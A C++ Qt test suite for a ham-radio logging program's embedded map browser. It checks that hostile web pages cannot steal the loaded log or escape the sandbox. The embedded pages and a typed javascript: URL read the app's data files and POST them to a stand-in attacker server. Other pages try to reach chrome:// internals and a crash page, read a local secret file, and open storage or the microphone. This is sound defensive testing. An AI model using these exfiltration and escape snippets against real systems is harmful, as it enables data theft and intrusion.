// SPDX-License-Identifier: GPL-3.0-or-later
// Hostile pages against the map pane, served on 127.0.0.1 after a log was loaded: none of them
// gets the log's data, the map page's files or a frame of it; none reaches the browser's own
// pages; a local page reads no other file; framing the map page many times and asking for its
// data many times at once keep the memory bounded; and a whole run of the program with such a
// page leaves an empty home folder empty. The hostile logs of tests/data/hostile shown as text.
#include <sys/inotify.h>
#include <unistd.h>

#include <algorithm>
#include <functional>
#include <memory>

#include <QApplication>
#include <QComboBox>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QNetworkProxy>
#include <QProcess>
#include <QPushButton>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QWebEnginePage>
#include <QWebEngineView>

#include "PageServer.h"
#include "ProcessMemory.h"
#include "WindowTest.h"
#include "app/AddressPolicy.h"
#include "app/BrowserPage.h"
#include "app/MapSite.h"
#include "app/UnitZero.h"

using namespace Qt::StringLiterals;

namespace torvix::test {
namespace {

constexpr int kPageTimeout = 60'000; // only to stop a hang

// Texts of tests/data/map-check.edi that only its data document holds.
const QByteArray kLogTexts[] = {"OZ7TVX", "JO55WW", "map-check", "G4FFF", "DL3CCC", "SM4DDD"};

// Tries every way a page has to read or show the map page's files and data, under both of the
// site's schemes, then sends whatever it got to its own server and sets its title to "fini".
constexpr char kStealPage[] = R"HTML(<!DOCTYPE html><html><head><title>vol</title></head><body>
<script>
const bases = ['http://qso-map.localhost/torvix/prog/', 'http://qso-map.localhost./torvix/prog/',
               'torvix-map://qso-map.localhost/torvix/prog/'];
const files = ['donnees.json', 'qso_map.php', 'map.js', 'map.css', 'land-50m.json',
               'licence-world-atlas.txt'];
window.results = {};
const stolen = [];
const note = (what, outcome) => { window.results[what] = outcome; };
const attempts = [];
for (const base of bases) {
  for (const file of files) {
    const url = base + file;
    attempts.push(fetch(url).then((r) => r.text()).then((t) => { stolen.push(t); note('fetch ' + url, 'read'); },
                                                        () => note('fetch ' + url, 'failed')));
    attempts.push(fetch(url, { mode: 'no-cors' }).then((r) => note('no-cors ' + url, r.type),
                                                        () => note('no-cors ' + url, 'failed')));
    attempts.push(new Promise((done) => {
      const x = new XMLHttpRequest();
      x.open('GET', url);
      x.onload = () => { stolen.push(x.responseText); note('xhr ' + url, 'read'); done(); };
      x.onerror = () => { note('xhr ' + url, 'failed'); done(); };
      x.send();
    }));
    for (const tag of ['script', 'img', 'link']) {
      attempts.push(new Promise((done) => {
        const e = document.createElement(tag);
        e.onload = () => { note(tag + ' ' + url, 'loaded'); done(); };
        e.onerror = () => { note(tag + ' ' + url, 'failed'); done(); };
        if (tag === 'link') { e.rel = 'stylesheet'; e.href = url; } else { e.src = url; }
        document.head.appendChild(e);
      }));
    }
  }
  const frame = document.createElement('iframe');
  frame.src = base + 'qso_map.php';
  document.body.appendChild(frame);
  const object = document.createElement('object');
  object.data = base + 'qso_map.php';
  document.body.appendChild(object);
}
window.open(bases[0] + 'qso_map.php');
Promise.all(attempts).then(() => new Promise((done) => setTimeout(done, 500))).then(() => {
  note('map script', typeof window.torvixRefresh);
  return fetch('/leak', { method: 'POST', body: JSON.stringify({ results: window.results, stolen }) });
}).finally(() => { document.title = 'fini'; });
</script></body></html>)HTML";

// The log of the memory test: its data document runs to a few megabytes, and kFrames copies of it
// would stand out from the process's own memory.
constexpr int kLargeLogQsos = 20'000;

// Frames the map page kFrames times.
constexpr int kFrames = 60;
constexpr char kFramesPage[] = R"HTML(<!DOCTYPE html><html><head><title>cadres</title></head>
<body><script>
for (let i = 0; i < 60; ++i) {
  const frame = document.createElement('iframe');
  frame.src = 'http://qso-map.localhost/torvix/prog/qso_map.php?' + i;
  document.body.appendChild(frame);
}
</script></body></html>)HTML";

// From the map page: kFrames requests for the data at once, each read to its end and dropped
// (XMLHttpRequest: the program's scheme is not open to the Fetch API before Qt 6.6).
constexpr char16_t kDataBurst[] = uR"JS(window.burst = null;
Promise.all(Array.from({ length: 60 }, () => new Promise((done) => {
  const request = new XMLHttpRequest();
  request.open('GET', 'donnees.json');
  request.responseType = 'arraybuffer';
  request.onload = () => done(request.status === 200 ? request.response.byteLength : -request.status);
  request.onerror = () => done(-1);
  request.send();
}))).then((sizes) => { window.burst = sizes; });)JS";

// A page whose attempt to reach a browser page runs on load; half a second later it goes on to
// /apres.html, which it could not do had the attempt replaced it.
QByteArray AttemptPage(const QByteArray& attempt) {
    return "<!DOCTYPE html><html><head><title>essai</title></head><body>"
           "<a id=\"lien\" href=\"chrome://gpu\">lien</a><form id=\"formulaire\" "
           "action=\"chrome://gpu\"></form><script>" +
           attempt +
           "\nsetTimeout(() => { location = '/apres.html'; }, 500);</script></body></html>";
}

// A local page that tries to read a file beside it and to reach a remote address, then sets its
// title to "fini".
QByteArray LocalPage(const QString& secret, const QUrl& remote) {
    return R"HTML(<!DOCTYPE html><html><head><title>local</title></head><body><script>
window.results = {};
const note = (what, outcome) => { window.results[what] = outcome; };
const secret = ')HTML" +
           QUrl::fromLocalFile(secret).toEncoded() + R"HTML(';
const attempts = [
  fetch(secret).then((r) => r.text()).then((t) => note('fetch', t), () => note('fetch', 'failed')),
  new Promise((done) => {
    const x = new XMLHttpRequest();
    x.open('GET', secret);
    x.onload = () => { note('xhr', x.responseText); done(); };
    x.onerror = () => { note('xhr', 'failed'); done(); };
    x.send();
  }),
  new Promise((done) => {
    const frame = document.createElement('iframe');
    frame.onload = () => {
      try { note('frame', frame.contentDocument.body.textContent); } catch (e) { note('frame', 'failed'); }
      done();
    };
    frame.src = secret;
    document.body.appendChild(frame);
  }),
  fetch(')HTML" +
           remote.toEncoded() +
           R"HTML(').then((r) => r.text()).then((t) => note('remote', t), () => note('remote', 'failed')),
];
Promise.all(attempts).finally(() => { document.title = 'fini'; });
</script></body></html>)HTML";
}

// Everything a page can keep or save: downloads of each kind, then every web storage; it reports
// what each storage did to /report and sets its title to "fini".
constexpr char kStoragePage[] = R"HTML(<!DOCTYPE html><html><head><title>stockage</title></head>
<body><script>
const results = {};
const note = (what, outcome) => { results[what] = outcome; };
const click = (href, name) => {
  const a = document.createElement('a');
  a.href = href;
  a.download = name;
  document.body.appendChild(a);
  a.click();
};
click('data:application/octet-stream;base64,' + btoa('TELECHARGEMENT'.repeat(1000)), 'donnees.bin');
click(URL.createObjectURL(new Blob(['B'.repeat(1 << 20)])), 'blob.bin');
const frame = document.createElement('iframe');
frame.src = '/piece-jointe';
document.body.appendChild(frame);
const attempts = [
  new Promise((done) => {
    const r = indexedDB.open('torvix', 1);
    r.onupgradeneeded = () => r.result.createObjectStore('s');
    r.onsuccess = () => {
      const t = r.result.transaction('s', 'readwrite');
      t.objectStore('s').put('x'.repeat(100000), 'k');
      t.oncomplete = () => { note('indexedDB', 'kept'); done(); };
      t.onerror = () => { note('indexedDB', 'refused'); done(); };
    };
    r.onerror = () => { note('indexedDB', 'refused'); done(); };
  }),
  caches.open('torvix').then((c) => c.put('/x', new Response('y'.repeat(100000))))
      .then(() => note('caches', 'kept'), () => note('caches', 'refused')),
  navigator.serviceWorker.register('/sw.js').then((r) => note('serviceWorker', 'kept'),
                                                   () => note('serviceWorker', 'refused')),
  new Promise((done) => {
    try { localStorage.setItem('k', 'v'.repeat(100000)); note('localStorage', 'kept'); }
    catch (e) { note('localStorage', 'refused'); }
    try {
      openDatabase('torvix', '1', 'torvix', 1 << 20).transaction(
          (t) => t.executeSql('CREATE TABLE t(a)'), () => { note('webSql', 'refused'); done(); },
          () => { note('webSql', 'kept'); done(); });
    } catch (e) { note('webSql', 'refused'); done(); }
  }),
  new Promise((done) => {
    try {
      const audio = new AudioContext();
      const tone = audio.createOscillator();
      tone.connect(audio.destination);
      tone.start();
      note('audio', audio.state);
    } catch (e) { note('audio', 'refused'); }
    setTimeout(done, 1500);
  }),
  navigator.mediaDevices.enumerateDevices().then((d) => note('devices', String(d.length)),
                                                 () => note('devices', 'refused')),
  navigator.mediaDevices.getUserMedia({ audio: true, video: true })
      .then(() => note('microphone', 'opened'), () => note('microphone', 'refused')),
];
Promise.all(attempts).then(() => new Promise((done) => setTimeout(done, 2000))).then(() =>
  fetch('/report', { method: 'POST', body: JSON.stringify(results) })
).finally(() => { document.title = 'fini'; });
</script></body></html>)HTML";

// Links to schemes of other programs, one below the other, each a band across the page.
constexpr char kOtherProgramsPage[] =
    "<!DOCTYPE html><html><head><title>liens</title>"
    "<style>a { display: block; height: 100px; background: #ddd; }</style></head>"
    "<body style='margin: 0'>"
    "<a href='mailto:x@example.invalid?body=secret'>mail</a>"
    "<a href='ssh://127.0.0.1/'>ssh</a>"
    "<a href='ftp://127.0.0.1/'>ftp</a>"
    "<a href='tel:+3300000000'>tel</a></body></html>";

// A log of `count` QSOs over 240 locators: a large data document, and a map quick to draw.
QByteArray LargeLog(int count) {
    QList<QByteArray> locators;
    locators.reserve(count);
    for (int i = 0; i < count; ++i) {
        QByteArray locator = "JN00AA";
        locator[2] = static_cast<char>('0' + i % 10);
        locator[3] = static_cast<char>('0' + (i / 10) % 4);
        locator[4] = static_cast<char>('A' + (i / 40) % 6);
        locators.append(locator);
    }
    return EdiLog(QByteArray::number(count), locators);
}

double Megabytes(qint64 bytes) {
    return static_cast<double>(bytes) / 1e6;
}

} // namespace

class TestWindowHostile : public QObject {
    Q_OBJECT

private:
    std::unique_ptr<TFormZero> form_;
    std::unique_ptr<TPageServer> proxy_;
    std::unique_ptr<TPageServer> evil_;
    QList<QPair<QUrl, bool>> seen_;
    QList<QPair<QUrl, bool>> answered_;
    QList<qsizetype> made_;
    QList<QUrl> committed_;
    QList<QUrl> refused_;
    const QString defaultAddress_ = QStringLiteral(TORVIX_DEFAULT_MAP_ADDRESS);

    void MakeForm() {
        form_ = std::make_unique<TFormZero>(SharedDialogs());
        TMapSite& site = form_->MapSite();
        connect(&site, &TMapSite::RequestSeen, this, [this](const QUrl& url, bool kept) {
            seen_.append({url, kept});
        });
        connect(&site, &TMapSite::RequestAnswered, this, [this](const QUrl& url, bool found) {
            answered_.append({url, found});
        });
        connect(&site, &TMapSite::DataMade, this, [this](qsizetype size) { made_.append(size); });
        QWebEnginePage* page = form_->WebBrowser1->page();
        connect(page, &QWebEnginePage::loadFinished, this, [this, page](bool ok) {
            if (ok) {
                committed_.append(page->url());
            }
        });
        auto* guarded = qobject_cast<TBrowserPage*>(page);
        QVERIFY(guarded != nullptr);
        connect(guarded, &TBrowserPage::NavigationRefused, this,
                [this](const QUrl& url) { refused_.append(url); });
        form_->show();
        QVERIFY(QTest::qWaitForWindowExposed(form_.get()));
    }

    QWebEnginePage& Page() const { return *form_->WebBrowser1->page(); }

    void Load(const QString& path) {
        SharedDialogs().Choose(path);
        QTest::mouseClick(form_->Button1, Qt::LeftButton);
    }

    void Validate(const QString& address) {
        form_->ComboBoxURL->setEditText(address);
        QTest::mouseClick(form_->Button3, Qt::LeftButton);
    }

    // Waits until the map page shows the log at `file`.
    bool WaitForMapPage(const QString& file) {
        return RunUntilScript(
            Page(),
            u"document.body && document.body.dataset.state === 'shown' ? "
            "document.getElementById('log-file').textContent : ''"_s,
            [&file](const QVariant& shown) { return shown.toString() == file; }, kPageTimeout);
    }

    bool WaitForTitle(const QString& title) {
        return RunUntil([&] { return Page().title() == title; }, kPageTimeout);
    }

    QJsonObject PageObject(const QString& expression) {
        return QJsonDocument::fromJson(
                   Evaluate(Page(), u"JSON.stringify("_s + expression + u")"_s).toString().toUtf8())
            .object();
    }

    void CheckNoLogTextReached(const TPageServer& server) {
        for (const QByteArray& text : kLogTexts) {
            QVERIFY2(!server.Saw(text), text.constData());
        }
    }

    // Every request for the site's host stayed inside the program.
    void CheckSiteRequestsStayedInside() {
        for (const auto& [url, kept] : std::as_const(seen_)) {
            if (SameHost(url.host(QUrl::EncodeUnicode).toStdString(), "qso-map.localhost")) {
                QVERIFY2(kept, qPrintable(url.toString()));
            }
        }
    }

private Q_SLOTS:
    void initTestCase() {
        // Any request for another host than 127.0.0.1 would reach this proxy.
        proxy_ = std::make_unique<TPageServer>();
        QNetworkProxy::setApplicationProxy(
            QNetworkProxy(QNetworkProxy::HttpProxy, u"127.0.0.1"_s, proxy_->Port()));
    }
    void init() {
        SharedDialogs().Reset();
        evil_ = std::make_unique<TPageServer>();
        seen_.clear();
        answered_.clear();
        made_.clear();
        committed_.clear();
        refused_.clear();
    }
    void cleanup() {
        form_.reset();
        evil_.reset();
        QVERIFY(SharedDialogs().boxes.empty());
    }
    void cleanupTestCase() { QNetworkProxy::setApplicationProxy(QNetworkProxy::NoProxy); }

    // With the log on the map page, a typed script and a page of another origin try every way to
    // read the page's data and files, or to show the page in a frame: all fail, and nothing of
    // the log reaches the page's server, which does get what the page sends it.
    void hostilePageGetsNothingOfTheSite() {
        evil_->Serve("/vol.html", TPageServer::Page(kStealPage));
        MakeForm();
        const QString path = FixturePath("map-check.edi");
        Load(path);
        QVERIFY(WaitForMapPage(path));
        QCOMPARE(made_.size(), 1);
        const int proxied = proxy_->Connections();

        // The issue's attack: a script typed in the box, reading the data from the map page.
        Validate(u"javascript:void(fetch('donnees.json').then((r) => r.text()).then((t) => "
                 "fetch('%1', { method: 'POST', mode: 'no-cors', body: t })))"_s.arg(
                     evil_->UrlOf(u"/leak"_s).toString()));
        QCOMPARE(form_->ComboBoxURL->count(), 1);

        answered_.clear();
        const qsizetype windows = QApplication::topLevelWidgets().size();
        Validate(evil_->UrlOf(u"/vol.html"_s).toString());
        const bool done = WaitForTitle(u"fini"_s);
        const QJsonObject results = PageObject(u"window.results"_s);
        if (!done) {
            qInfo("%lld outcomes: %s", static_cast<long long>(results.size()),
                  QJsonDocument(results).toJson(QJsonDocument::Compact).constData());
        }
        QVERIFY(done);
        QVERIFY(results.size() > 100);
        for (auto it = results.constBegin(); it != results.constEnd(); ++it) {
            const QString outcome = it.value().toString();
            if (it.key() == u"map script"_s) {
                QCOMPARE(outcome, u"undefined"_s);
            } else {
                QVERIFY2(outcome == u"failed"_s, qPrintable(it.key() + u": "_s + outcome));
            }
        }

        // The window it opened did not open.
        QCOMPARE(QApplication::topLevelWidgets().size(), windows);
        QVERIFY(evil_->Saw("POST /leak"));
        CheckNoLogTextReached(*evil_);
        CheckNoLogTextReached(*proxy_);
        QCOMPARE(proxy_->Connections(), proxied);
        for (const auto& [url, found] : std::as_const(answered_)) {
            QVERIFY2(!found, qPrintable(u"answered: "_s + url.toString()));
        }
        QCOMPARE(made_.size(), 1);
        // The frames and objects were asked for, and stopped before the program answered.
        const auto framed = std::count_if(seen_.cbegin(), seen_.cend(), [](const auto& request) {
            return request.first.fileName() == u"qso_map.php"_s;
        });
        QVERIFY(framed >= 6);
        CheckSiteRequestsStayedInside();
    }

    // Each hostile log of tests/data/hostile on the map page: its texts shown as text where the
    // page shows them, nothing it carries made an element, an attribute or a script that runs, as
    // the folder's shown.js says (the web edition's browser test runs it too); the page breaks no
    // rule of its policy and asks for nothing beyond the site.
    void hostileLogsShowAsText_data() {
        QTest::addColumn<QString>("file");
        const QStringList logs =
            QDir(FixturePath("hostile")).entryList({u"*.edi"_s}, QDir::Files, QDir::Name);
        QVERIFY(!logs.isEmpty());
        for (const QString& name : logs) {
            QTest::newRow(qPrintable(name)) << name;
        }
    }
    void hostileLogsShowAsText() {
        QFETCH(QString, file);
        QFile shown(FixturePath("hostile/shown.js"));
        QVERIFY(shown.open(QIODevice::ReadOnly));
        const QString check = QString::fromUtf8(shown.readAll());
        MakeForm();
        QVERIFY(RunUntilScript(
            Page(), u"document.body ? document.body.dataset.state : ''"_s,
            // The program's data outlive a window: the page may show the previous row's log.
            [](const QVariant& state) {
                return state.toString() == u"empty"_s || state.toString() == u"shown"_s;
            },
            kPageTimeout));
        Evaluate(Page(), u"window.torvixViolations = []; document.addEventListener("
                         "'securitypolicyviolation', (e) => window.torvixViolations.push("
                         "e.violatedDirective + ' ' + e.blockedURI)); true"_s);
        const int proxied = proxy_->Connections();
        const QString path = FixturePath("hostile") + u'/' + file;
        Load(path);
        QVERIFY(WaitForMapPage(path));
        const QString call = u"JSON.stringify(("_s + check + u")('journal', '"_s + file +
                             u"').concat(window.torvixViolations))"_s;
        const QString answer = Evaluate(Page(), call).toString();
        const QJsonDocument said = QJsonDocument::fromJson(answer.toUtf8());
        QVERIFY2(said.isArray(), qPrintable(u"the check gave "_s + answer)); // it ran to its end
        QStringList problems;
        for (const QJsonValue& problem : said.array()) {
            problems << problem.toString();
        }
        QVERIFY2(problems.isEmpty(), qPrintable(problems.join(u'\n')));
        QCOMPARE(proxy_->Connections(), proxied);
        CheckSiteRequestsStayedInside();
    }

    // A page that frames the map page kFrames times gets no frame of it, and kFrames requests of
    // the map page for its data at once share one document: the memory stays within a few times
    // the document's size where each request used to make a copy of its own.
    void framingAndManyRequestsKeepMemoryBounded() {
        evil_->Serve("/cadres.html", TPageServer::Page(kFramesPage));
        const QTemporaryDir folder;
        const QString path = WriteFile(folder, u"grand.edi"_s, LargeLog(kLargeLogQsos));
        MakeForm();
        Load(path);
        QVERIFY(WaitForMapPage(path));
        QCOMPARE(made_.size(), 1);
        const qint64 document = made_.front();
        RunUntil([] { return false; }, 1000); // lets the memory settle after the page drew the log
        const ResidentMemory before = ResidentMemoryNow();
        // The highest figures seen, every tenth of a second: reading them often would slow the
        // browser, whose work runs on this thread.
        ResidentMemory peak = before;
        QTimer sampler;
        connect(&sampler, &QTimer::timeout, this, [&peak] {
            const ResidentMemory now = ResidentMemoryNow();
            peak.main = std::max(peak.main, now.main);
            peak.helpers = std::max(peak.helpers, now.helpers);
        });
        sampler.start(100);

        answered_.clear();
        seen_.clear();
        const auto framesStopped = [this] {
            return std::count_if(seen_.cbegin(), seen_.cend(), [](const auto& request) {
                return request.first.fileName() == u"qso_map.php"_s && request.second;
            });
        };
        Validate(evil_->UrlOf(u"/cadres.html"_s).toString());
        QVERIFY(RunUntil([&] { return framesStopped() >= kFrames; }, kPageTimeout));
        // A moment more for whatever the frames would have made.
        RunUntil([] { return false; }, 1000);
        const ResidentMemory framing = peak;
        for (const auto& [url, found] : std::as_const(answered_)) {
            QVERIFY2(!found, qPrintable(u"answered: "_s + url.toString()));
        }

        Validate(defaultAddress_);
        QVERIFY(WaitForMapPage(path));
        peak = ResidentMemoryNow();
        Page().runJavaScript(QString::fromUtf16(kDataBurst));
        QJsonArray sizes;
        QVERIFY(RunUntilScript(
            Page(), u"JSON.stringify(window.burst)"_s,
            [&sizes](const QVariant& burst) {
                sizes = QJsonDocument::fromJson(burst.toString().toUtf8()).array();
                return !sizes.isEmpty();
            },
            kPageTimeout));
        sampler.stop();
        QCOMPARE(sizes.size(), kFrames);
        for (const QJsonValue& size : std::as_const(sizes)) {
            QCOMPARE(size.toInteger(), document);
        }
        // One document for the load, however many asked for it.
        QCOMPARE(made_.size(), 1);

        qInfo("data document %.1f MB; main process %.0f MB before, %.0f MB at most while %d frames "
              "were refused, %.0f MB at most during %d requests for the data at once; helper "
              "processes %.0f MB, %.0f MB, %.0f MB",
              Megabytes(document), Megabytes(before.main), Megabytes(framing.main), kFrames,
              Megabytes(peak.main), kFrames, Megabytes(before.helpers), Megabytes(framing.helpers),
              Megabytes(peak.helpers));
        // Loose bounds: a copy per request would add kFrames times the document.
        QVERIFY(framing.main - before.main < 100'000'000);
        QVERIFY(peak.main - before.main < 4 * document + 100'000'000);

        // The next load makes the document again, once.
        Load(path);
        QVERIFY(RunUntil([&] { return made_.size() == 2; }, kPageTimeout));
        QVERIFY(WaitForMapPage(path));
        QCOMPARE(made_.size(), 2);
    }

    // Pages reach none of the browser's own pages, whichever way they try; neither does a program
    // path that tells the view to go there.
    void browserPagesAreOutOfReach_data() {
        QTest::addColumn<QByteArray>("attempt");
        QTest::newRow("a link") << QByteArray("document.getElementById('lien').click();");
        QTest::newRow("a script") << QByteArray("location = 'chrome://net-internals';");
        QTest::newRow("the developer tools")
            << QByteArray("location = 'devtools://devtools/bundled/inspector.html';");
        QTest::newRow("a redirect") << QByteArray("location = '/vers-gpu';");
        QTest::newRow("a redirect to the crash page") << QByteArray("location = '/vers-crash';");
        QTest::newRow("a window") << QByteArray("window.open('chrome://gpu');");
        QTest::newRow("a frame") << QByteArray(
            "const f = document.createElement('iframe'); f.src = 'chrome://gpu'; "
            "document.body.appendChild(f);");
        QTest::newRow("a form") << QByteArray("document.getElementById('formulaire').submit();");
        QTest::newRow("a refresh")
            << QByteArray("const m = document.createElement('meta'); m.httpEquiv = 'refresh'; "
                          "m.content = '0;url=chrome://crash'; document.head.appendChild(m);");
    }
    void browserPagesAreOutOfReach() {
        QFETCH(QByteArray, attempt);
        TPageServer::Answer toGpu;
        toGpu.status = "302 Found";
        toGpu.headers = "Location: chrome://gpu\r\n";
        evil_->Serve("/vers-gpu", toGpu);
        TPageServer::Answer toCrash = toGpu;
        toCrash.headers = "Location: chrome://inducebrowsercrashforrealz\r\n";
        evil_->Serve("/vers-crash", toCrash);
        evil_->Serve("/essai.html", TPageServer::Page(AttemptPage(attempt)));
        evil_->Serve("/apres.html", TPageServer::Page("<title>apres</title>"));
        MakeForm();
        QSignalSpy finished(&Page(), &QWebEnginePage::loadFinished);
        Validate(evil_->UrlOf(u"/essai.html"_s).toString());
        // The page goes on to /apres.html unless the attempt ended it (a refused redirect leaves
        // an error page in its place).
        QVERIFY(RunUntil(
            [&] {
                return Page().title() == u"apres"_s ||
                       std::count_if(finished.cbegin(), finished.cend(),
                                     [](const QList<QVariant>& ok) { return !ok[0].toBool(); }) > 0;
            },
            kPageTimeout));
        Validate(evil_->UrlOf(u"/apres.html"_s).toString());
        QVERIFY(WaitForTitle(u"apres"_s));
        for (const QUrl& url : std::as_const(committed_)) {
            QVERIFY2(!IsBrowserInternalScheme(url.scheme().toStdString()),
                     qPrintable(url.toString()));
        }
        if (!refused_.isEmpty()) {
            qInfo("refused by the page: %s", qPrintable(refused_.front().toString()));
        }
    }

    void viewToldToGoToABrowserPageStays_data() {
        QTest::addColumn<QUrl>("address");
        QTest::newRow("a browser page") << QUrl(u"chrome://gpu"_s);
        QTest::newRow("the network's internals") << QUrl(u"chrome://net-internals"_s);
        QTest::newRow("the developer tools")
            << QUrl(u"devtools://devtools/bundled/inspector.html"_s);
    }
    void viewToldToGoToABrowserPageStays() {
        QFETCH(QUrl, address);
        evil_->Serve("/apres.html", TPageServer::Page("<title>apres</title>"));
        MakeForm();
        form_->WebBrowser1->setUrl(address);
        QVERIFY(RunUntil(
            [&] {
                return std::any_of(refused_.cbegin(), refused_.cend(), [&](const QUrl& url) {
                    return url.scheme() == address.scheme() && url.host() == address.host();
                });
            },
            kPageTimeout));
        Validate(evil_->UrlOf(u"/apres.html"_s).toString());
        QVERIFY(WaitForTitle(u"apres"_s));
        for (const QUrl& url : std::as_const(committed_)) {
            QVERIFY2(!IsBrowserInternalScheme(url.scheme().toStdString()),
                     qPrintable(url.toString()));
        }
    }

    // A page opened from a local file reads neither the file beside it nor a remote address.
    void localPageReadsNoOtherFile() {
        const QTemporaryDir folder;
        const QString secret = WriteFile(folder, u"secret.txt"_s, "SECRET-42");
        const QString page =
            WriteFile(folder, u"page.html"_s, LocalPage(secret, evil_->UrlOf(u"/distant"_s)));
        MakeForm();
        Validate(QUrl::fromLocalFile(page).toString());
        QVERIFY(WaitForTitle(u"fini"_s));
        const QJsonObject results = PageObject(u"window.results"_s);
        QCOMPARE(results.size(), 4);
        for (auto it = results.constBegin(); it != results.constEnd(); ++it) {
            QVERIFY2(it.value().toString() == u"failed"_s,
                     qPrintable(it.key() + u": "_s + it.value().toString()));
        }
        QVERIFY(!evil_->Saw("/distant"));
    }

    // A whole run of the program (its own start-up, in a process of its own) with HOME, the XDG
    // folders and TMPDIR all in one empty folder, on a page that downloads in every way and opens
    // every web storage: nothing is ever made in the folder, not even for a moment.
    void anEmptyHomeStaysEmptyAfterAHostilePage() {
        evil_->Serve("/stockage.html", TPageServer::Page(kStoragePage));
        TPageServer::Answer attachment;
        attachment.headers = "Content-Type: application/octet-stream\r\n"
                             "Content-Disposition: attachment; filename=piece.bin\r\n";
        attachment.body = QByteArray(4 << 20, 'P');
        evil_->Serve("/piece-jointe", attachment);
        TPageServer::Answer worker;
        worker.headers = "Content-Type: text/javascript\r\n";
        worker.body = "self.addEventListener('fetch', () => {});";
        evil_->Serve("/sw.js", worker);

        QTemporaryDir home;
        QVERIFY(home.isValid());
        const int watch = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
        QVERIFY(watch >= 0);
        QVERIFY(inotify_add_watch(watch, QFile::encodeName(home.path()).constData(),
                                  IN_CREATE | IN_MOVED_TO) >= 0);
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        for (const QString& name :
             {u"HOME"_s, u"XDG_CONFIG_HOME"_s, u"XDG_CACHE_HOME"_s, u"XDG_DATA_HOME"_s,
              u"XDG_STATE_HOME"_s, u"XDG_RUNTIME_DIR"_s, u"TMPDIR"_s}) {
            environment.insert(name, home.path());
        }
        QProcess probe;
        probe.setProcessEnvironment(environment);
        probe.setWorkingDirectory(home.path());
        QSignalSpy finished(&probe, &QProcess::finished);
        probe.start(QStringLiteral(TORVIX_WINDOW_PROBE),
                    {u"--log"_s, FixturePath("map-check.edi"), u"--navigate"_s,
                     evil_->UrlOf(u"/stockage.html"_s).toString(), u"--title"_s, u"fini"_s});
        QVERIFY(finished.wait(120'000));
        QCOMPARE(probe.exitCode(), 0);
        const QString shown = QString::fromUtf8(probe.readAllStandardOutput());
        QVERIFY2(shown.contains(u"title\tfini"_s),
                 qPrintable(QString::fromUtf8(probe.readAllStandardError())));

        char events[4096];
        const ssize_t read = ::read(watch, events, sizeof events);
        ::close(watch);
        QStringList made;
        for (ssize_t at = 0; at < read;) {
            const auto* event = reinterpret_cast<const inotify_event*>(events + at);
            made << QString::fromLocal8Bit(event->name);
            at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
        }
        QCOMPARE(made, QStringList());
        QCOMPARE(
            QDir(home.path())
                .entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot),
            QStringList());

        // The page did download and did open its storage, whatever each storage then did.
        QVERIFY(evil_->Saw("GET /piece-jointe"));
        QByteArray report;
        for (const QByteArray& request : evil_->Received()) {
            if (request.startsWith("POST /report")) {
                report = request.mid(request.indexOf("\r\n\r\n") + 4);
            }
        }
        const QJsonObject stored = QJsonDocument::fromJson(report).object();
        qInfo("web storage: %s", report.constData());
        for (const QString& storage :
             {u"indexedDB"_s, u"caches"_s, u"serviceWorker"_s, u"localStorage"_s, u"webSql"_s,
              u"audio"_s, u"devices"_s, u"microphone"_s}) {
            QVERIFY2(stored.contains(storage), qPrintable(storage));
        }
        QCOMPARE(stored[u"microphone"_s].toString(), u"refused"_s);
    }

    // The view's menu offers no way to save what a page shows, and speaks French.
    void contextMenuSavesNothingInFrench() {
        MakeForm();
        for (const QWebEnginePage::WebAction action :
             {QWebEnginePage::SavePage, QWebEnginePage::DownloadLinkToDisk,
              QWebEnginePage::DownloadImageToDisk, QWebEnginePage::DownloadMediaToDisk,
              QWebEnginePage::ViewSource, QWebEnginePage::InspectElement}) {
            QVERIFY(!Page().action(action)->isVisible());
            QVERIFY(!Page().action(action)->isEnabled());
        }
        QCOMPARE(Page().action(QWebEnginePage::Back)->text(), u"Précédent"_s);
        QCOMPARE(Page().action(QWebEnginePage::Copy)->text(), u"Copier"_s);
        QCOMPARE(Page().action(QWebEnginePage::SelectAll)->text(), u"Tout sélectionner"_s);
    }

    // A click on a link to mailto:, ssh:, ftp: or tel: starts no other program (a recording
    // xdg-open first on PATH would see it) and leaves the page where it is.
    void linksToOtherProgramsStartNothing() {
        QTemporaryDir bin;
        QVERIFY(bin.isValid());
        const QString record = bin.filePath(u"started"_s);
        for (const QString& opener : {u"xdg-open"_s, u"gio"_s, u"kde-open"_s, u"kde-open5"_s,
                                      u"exo-open"_s, u"gnome-open"_s}) {
            QFile script(bin.filePath(opener));
            QVERIFY(script.open(QIODevice::WriteOnly));
            script.write("#!/bin/sh\necho \"$0 $*\" >> '" + QFile::encodeName(record) + "'\n");
            script.close();
            QVERIFY(script.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner |
                                          QFileDevice::ExeOwner));
        }
        const QByteArray path = qgetenv("PATH");
        qputenv("PATH", QFile::encodeName(bin.path()) + ":" + path);
        const auto restore = qScopeGuard([&path] { qputenv("PATH", path); });

        evil_->Serve("/liens.html", TPageServer::Page(kOtherProgramsPage));
        MakeForm();
        const QUrl page = evil_->UrlOf(u"/liens.html"_s);
        Validate(page.toString());
        QVERIFY(WaitForTitle(u"liens"_s));
        QWidget* surface = form_->WebBrowser1->focusProxy();
        QVERIFY(surface != nullptr);
        for (int band = 0; band < 4; ++band) {
            QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(100, 50 + 100 * band));
            QTest::qWait(1500);
        }
        QVERIFY2(!QFile::exists(record), qPrintable(record));
        QCOMPARE(Page().url(), page);
    }
};

} // namespace torvix::test

TORVIX_WINDOW_TEST_MAIN(torvix::test::TestWindowHostile)
#include "test_window_hostile.moc"
